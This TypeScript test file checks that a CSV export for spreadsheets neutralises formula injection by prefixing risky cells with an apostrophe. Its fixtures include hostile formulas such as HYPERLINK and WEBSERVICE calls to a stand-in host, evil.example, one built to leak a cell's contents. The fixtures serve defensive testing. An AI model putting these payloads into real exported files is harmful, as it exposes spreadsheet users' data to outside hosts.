import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';
import { spreadsheetCsv } from '../src/csv';

/** The file read back as a spreadsheet's import would: one row per record, quotes honoured. */
const readBack = (text: string) => parse(text, { bom: true, relax_column_count: true }) as string[][];

describe('a CSV file for spreadsheets', () => {
  it.each([
    [
      'a formula',
      '=HYPERLINK("http://evil.example/?d="&A1,"click")',
      `'=HYPERLINK("http://evil.example/?d="&A1,"click")`,
    ],
    ['a plus sign', '+66 81 111 0101', `'+66 81 111 0101`],
    [
      'a minus sign before a formula',
      '-1+WEBSERVICE("http://evil.example")',
      `'-1+WEBSERVICE("http://evil.example")`,
    ],
    ['an at sign', '@SUM(A1:A9)', `'@SUM(A1:A9)`],
    ['a leading tab', '\t=1+1', `'\t'=1+1`],
    ['a leading carriage return', '\r=1+1', `'\r'=1+1`],
    [
      'a bare CR before a formula',
      'สมชาย\r=HYPERLINK("http://evil.example")',
      `สมชาย\r'=HYPERLINK("http://evil.example")`,
    ],
    [
      'a bare LF before a formula',
      'สมชาย\n=WEBSERVICE("http://evil.example")',
      `สมชาย\n'=WEBSERVICE("http://evil.example")`,
    ],
    ['CRLF before an at sign', 'สมชาย\r\n@SUM(1)', `สมชาย\r\n'@SUM(1)`],
    ['a tab before a plus sign', 'ใจดี\t+1', `ใจดี\t'+1`],
    ['a full-width equals sign', '＝1+1', `'＝1+1`],
    ['quotes and separators', 'a "b", c;d', 'a "b", c;d'],
    ['a line break before plain text', 'บรรทัดหนึ่ง\nบรรทัดสอง', 'บรรทัดหนึ่ง\nบรรทัดสอง'],
    ['a negative position', '-13.7563', '-13.7563'],
    ['a position', '100.5018', '100.5018'],
    ['an empty text', '', ''],
  ])('keeps %s in its one cell, never a formula', (_what, value, shown) => {
    const text = spreadsheetCsv([
      ['หัว', 'ค่า', 'ท้าย'],
      ['ก่อน', value, 'หลัง'],
    ]);
    expect(readBack(text)).toEqual([
      ['หัว', 'ค่า', 'ท้าย'],
      ['ก่อน', shown, 'หลัง'],
    ]);
  });

  it('quotes every field, begins with a BOM and ends each row with CRLF', () => {
    const text = spreadsheetCsv([
      ['a', ''],
      ['1', '-2'],
    ]);
    expect(text).toBe('\ufeff"a",""\r\n"1","-2"\r\n');
  });
});
